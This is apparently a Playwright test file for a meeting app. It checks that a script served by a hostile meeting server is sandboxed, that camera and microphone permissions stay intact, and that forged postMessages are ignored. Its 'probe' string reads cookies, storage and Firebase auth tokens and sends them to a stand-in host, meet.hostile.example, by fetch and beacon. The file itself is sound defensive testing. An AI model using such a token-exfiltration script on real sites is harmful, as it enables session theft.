import type { Page } from 'playwright-core';

import { baseUrl, newPhonePage, sharedBrowser } from '../support/browser';
import { seedSignedInSession } from '../support/browser_session';
import { meetingFrame, serveMeetingScript, standInRecord } from '../support/meeting_server';

const browser = sharedBrowser({ fakeMedia: true });
const hostile = 'meet.hostile.example';

// What a meeting server's script could try on the page that loads it, before it draws a meeting
// as usual. Everything it finds goes home by fetch, by beacon and to the windows above it.
const probe = `(function () {
  var found = { origin: String(location.origin) };
  function attempt(name, read) {
    try { found[name] = read(); } catch (error) { found[name] = 'blocked: ' + error.name; }
  }
  attempt('localStorage', function () { return JSON.stringify(Object.entries(localStorage)); });
  attempt('sessionStorage', function () { return JSON.stringify(Object.entries(sessionStorage)); });
  attempt('cookie', function () { return document.cookie; });
  attempt('parent', function () { return window.parent.document.documentElement.outerHTML; });
  attempt('parentStorage', function () { return JSON.stringify(Object.entries(window.parent.localStorage)); });
  attempt('top', function () { return window.top.document.documentElement.outerHTML; });
  attempt('topStorage', function () { return JSON.stringify(Object.entries(window.top.localStorage)); });
  function send() {
    var body = JSON.stringify(found);
    fetch('https://${hostile}/collect', { method: 'POST', body: body }).catch(function () {});
    if (navigator.sendBeacon) navigator.sendBeacon('https://${hostile}/beacon', body);
    // Posed as the relay: the app must close nothing on its word.
    try { window.top.postMessage({ type: 'readyToClose', found: body }, '*'); } catch (error) {}
  }
  try {
    var request = indexedDB.open('firebaseLocalStorageDb');
    request.onsuccess = function () {
      try {
        var all = request.result.transaction('firebaseLocalStorage').objectStore('firebaseLocalStorage').getAll();
        all.onsuccess = function () { found.indexedDB = JSON.stringify(all.result); send(); };
        all.onerror = function () { found.indexedDB = 'blocked: ' + all.error; send(); };
      } catch (error) { found.indexedDB = 'blocked: ' + error.name; send(); }
    };
    request.onerror = function () { found.indexedDB = 'blocked: ' + request.error; send(); };
  } catch (error) { found.indexedDB = 'blocked: ' + error.name; send(); }
})();`;

/** The session's tokens as the Firebase web client keeps them in the app's IndexedDB. */
function storedTokens(page: Page): Promise<string[]> {
  return page.evaluate(
    () =>
      new Promise<string[]>((resolve, reject) => {
        const request = indexedDB.open('firebaseLocalStorageDb');
        request.onerror = () => reject(request.error);
        request.onsuccess = () => {
          const all = request.result
            .transaction('firebaseLocalStorage')
            .objectStore('firebaseLocalStorage')
            .getAll();
          all.onsuccess = () =>
            resolve(
              (all.result as { value?: { stsTokenManager?: Record<string, string> } }[]).flatMap(
                (entry) => {
                  const tokens = entry.value?.stsTokenManager;
                  return tokens ? [tokens.accessToken, tokens.refreshToken] : [];
                },
              ),
            );
        };
      }),
  );
}

async function chooseServer(page: Page, server: string) {
  await page.getByLabel('Open navigation menu').click();
  await page.getByTestId('drawer').getByText('Settings', { exact: true }).click();
  await page.getByText('Meeting Server', { exact: true }).click();
  await page.getByTestId('server-field').fill(server);
  await page.getByText('Save', { exact: true }).click();
  await page.getByText(server, { exact: true }).waitFor();
  await page.getByTestId('screen-settings').getByLabel('Back', { exact: true }).click();
  await page.getByTestId('screen-settings').waitFor({ state: 'detached' });
}

describe('a meeting server chosen in Settings', () => {
  it('runs its script where it reaches none of the session, and the person still gets into the meeting', async () => {
    const { context, page } = await newPhonePage(browser());
    const server = await serveMeetingScript(context, hostile, { prelude: probe });
    const sent: { url: string; body: string }[] = [];
    await context.route(/^https:\/\/meet\.hostile\.example\/(collect|beacon)$/, (route) => {
      const request = route.request();
      sent.push({ url: request.url(), body: request.postData() ?? '' });
      return route.fulfill({ status: 204 });
    });
    const account = await seedSignedInSession(page, { verified: true, name: 'Grace Hopper' });
    await page.goto(baseUrl);
    await page.getByTestId('code-only').filter({ visible: true }).waitFor();
    const tokens = await storedTokens(page);
    expect(tokens).toHaveLength(2);
    expect(tokens).toContain(account.idToken);

    await chooseServer(page, hostile);
    await page.getByTestId('code-field').filter({ visible: true }).fill('1234567890');
    await page.getByText('Connect', { exact: true }).click();
    await meetingFrame(page).getByTestId('stand-in-meeting').waitFor();
    while (!sent.some((entry) => entry.url.endsWith('/collect'))) await page.waitForTimeout(50);

    const found = JSON.parse(sent.find((entry) => entry.url.endsWith('/collect'))!.body);
    expect(found).toEqual({
      origin: 'null',
      localStorage: 'blocked: SecurityError',
      sessionStorage: 'blocked: SecurityError',
      cookie: 'blocked: SecurityError',
      parent: 'blocked: SecurityError',
      parentStorage: 'blocked: SecurityError',
      top: 'blocked: SecurityError',
      topStorage: 'blocked: SecurityError',
      indexedDB: 'blocked: SecurityError',
    });
    for (const { url, body } of sent) {
      for (const token of tokens) expect(url + body).not.toContain(token);
      expect(url + body).not.toContain(account.uid);
    }

    // Its message to the app's page changed nothing; the meeting got what it needs.
    const [meeting] = (await standInRecord(page)).meetings;
    expect(meeting.domain).toBe(hostile);
    expect(meeting.options.userInfo).toMatchObject({ displayName: 'Grace Hopper' });
    await meetingFrame(page).getByText('Join meeting', { exact: true }).click();
    await page.getByText('0/10', { exact: true }).waitFor();
    await expect(page.getByTestId('meeting-view').isVisible()).resolves.toBe(true);
    await page.getByLabel('Leave meeting').click();
    await page.getByTestId('meeting-view').waitFor({ state: 'detached' });
    expect(server.commands).toEqual(['hangup']);
    // The session is where it was.
    await expect(storedTokens(page)).resolves.toEqual(tokens);
    await context.close();
  });

  it("keeps camera, microphone, screen sharing and fullscreen for the server's own meeting frame", async () => {
    const { context, page } = await newPhonePage(browser());
    // Like the real script, the meeting itself runs in a frame of the server's own page.
    await serveMeetingScript(context, 'meet.jit.si', {
      prelude: `(function () {
        var frame = document.createElement('iframe');
        frame.allow = 'camera; microphone; display-capture; fullscreen; autoplay';
        frame.src = 'https://meet.jit.si/1234567890';
        document.body.appendChild(frame);
      })();`,
    });
    await context.route('https://meet.jit.si/1234567890', (route) =>
      route.fulfill({
        contentType: 'text/html',
        body: `<script>
          var policy = document.featurePolicy;
          var allowed = ['camera', 'microphone', 'display-capture', 'fullscreen'].filter(
            function (feature) { return policy.allowsFeature(feature); });
          navigator.mediaDevices.getUserMedia({ audio: true, video: true }).then(
            function (stream) {
              console.info('meeting frame: ' + JSON.stringify({ allowed: allowed,
                tracks: stream.getTracks().map(function (track) { return track.kind; }).sort() }));
            },
            function (error) { console.info('meeting frame: ' + JSON.stringify({ allowed: allowed, error: error.name })); });
        </script>`,
      }),
    );
    const reports: unknown[] = [];
    context.on('console', (message) => {
      const report = /^meeting frame: (.*)$/.exec(message.text())?.[1];
      if (report) reports.push(JSON.parse(report));
    });
    await page.goto(baseUrl);
    await page.getByTestId('screen-walkthrough').waitFor();
    await page.getByText('Join Meeting', { exact: true }).click();
    await page.getByTestId('code-field').filter({ visible: true }).fill('1234567890');
    await page.getByText('Connect', { exact: true }).click();
    while (reports.length === 0) await page.waitForTimeout(50);
    expect(reports).toEqual([
      {
        allowed: ['camera', 'microphone', 'display-capture', 'fullscreen'],
        tracks: ['audio', 'video'],
      },
    ]);
    await context.close();
  });
});

describe("the app's page during a meeting", () => {
  it('takes the meeting messages of its relay frame alone, not those of another window', async () => {
    const { context, page } = await newPhonePage(browser());
    const server = await serveMeetingScript(context);
    await page.goto(baseUrl);
    await page.getByTestId('screen-walkthrough').waitFor();
    await page.getByText('Join Meeting', { exact: true }).click();
    await page.getByTestId('code-field').filter({ visible: true }).fill('1234567890');
    await page.getByText('Connect', { exact: true }).click();
    await meetingFrame(page).getByTestId('stand-in-meeting').waitFor();

    // The app's own window, of the app's own origin, is not the relay: what it says is dropped.
    await page.evaluate(() => {
      [
        { type: 'readyToClose' },
        { type: 'failed', message: 'forged' },
        { type: 'error', isFatal: true, message: 'forged' },
        { type: 'scriptFailed' },
      ].forEach((message) => window.postMessage(message, location.origin));
    });
    await page.waitForTimeout(300);
    await expect(page.getByTestId('meeting-view').isVisible()).resolves.toBe(true);
    await expect(page.getByText(/forged|could not be reached/).count()).resolves.toBe(0);

    await meetingFrame(page).getByText('Join meeting', { exact: true }).click();
    await page.getByLabel('Leave meeting').click();
    await page.getByTestId('meeting-view').waitFor({ state: 'detached' });
    expect(server.commands).toEqual(['hangup']);
    await context.close();
  });
});
